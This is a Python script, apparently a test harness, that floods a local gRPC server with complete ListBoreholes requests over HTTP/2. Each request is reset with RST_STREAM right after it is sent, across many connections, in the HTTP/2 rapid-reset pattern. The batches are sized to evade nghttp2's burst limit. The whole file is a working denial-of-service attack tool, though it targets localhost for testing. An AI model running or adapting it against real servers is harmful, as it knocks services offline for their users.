"""Sends complete ListBoreholes requests over TLS, each reset (RST_STREAM CANCEL) right after its
last frame, in batches: CALLS on each of CONNECTIONS connections, one connection after another
(nghttp2 ends a connection that resets 1,000 streams in a burst). Usage: reset_requests.py
[--timeout=VALUE] [--hold] PORT CONNECTIONS CALLS. Prints the number of calls sent once the server
has read them all.

--timeout gives each request that grpc-timeout. With --hold every connection stays open once the
server has read it, the next one beside it, until stdin closes after the count is printed."""

import socket
import sys

from raw_h2 import (ACK, DATA, END_HEADERS, END_STREAM, GOAWAY, HEADERS, PING, PREFACE, SETTINGS, command_line,
                    flag, frame, h2_tls_context, list_boreholes_call, literal, reset, settings, take_frames, word)


def read_until_ping_ack(s):
    """The server answers the PING once it has read every frame before it."""
    s.settimeout(20)
    pending = bytearray()
    while True:
        data = s.recv(65536)
        if not data:
            raise SystemExit("the server closed the connection")
        pending += data
        for kind, flags, _, payload in take_frames(pending):
            if kind == GOAWAY:
                raise SystemExit("GOAWAY " + payload.hex())
            if kind == PING and flags & ACK:
                return


def attack(context, port, calls, timeout):
    s = context.wrap_socket(socket.create_connection(("127.0.0.1", port)))
    block, body = list_boreholes_call("1")
    if timeout:
        block += literal("grpc-timeout", timeout)
    # The server's SETTINGS are acknowledged at once, so that nothing it sends waits for them.
    out = [PREFACE + settings() + frame(SETTINGS, ACK, 0, b"")]
    for i in range(calls):
        sid = 1 + 2 * i
        out.append(frame(HEADERS, END_HEADERS, sid, block) + frame(DATA, END_STREAM, sid, body) + reset(sid))
    s.sendall(b"".join(out) + frame(PING, 0, 0, b"12345678"))
    read_until_ping_ack(s)
    return s


def main():
    given, args = command_line(sys.argv[1:], {"--timeout": word, "--hold": flag})
    hold = given.get("--hold", False)
    if len(args) != 3:
        raise SystemExit(__doc__)
    port, connections, calls = int(args[0]), int(args[1]), int(args[2])
    context = h2_tls_context()
    held = []
    for _ in range(connections):
        s = attack(context, port, calls, given.get("--timeout"))
        if hold:
            held.append(s)
        else:
            s.close()
    print(connections * calls, flush=True)
    if hold:
        sys.stdin.read()


if __name__ == "__main__":
    main()
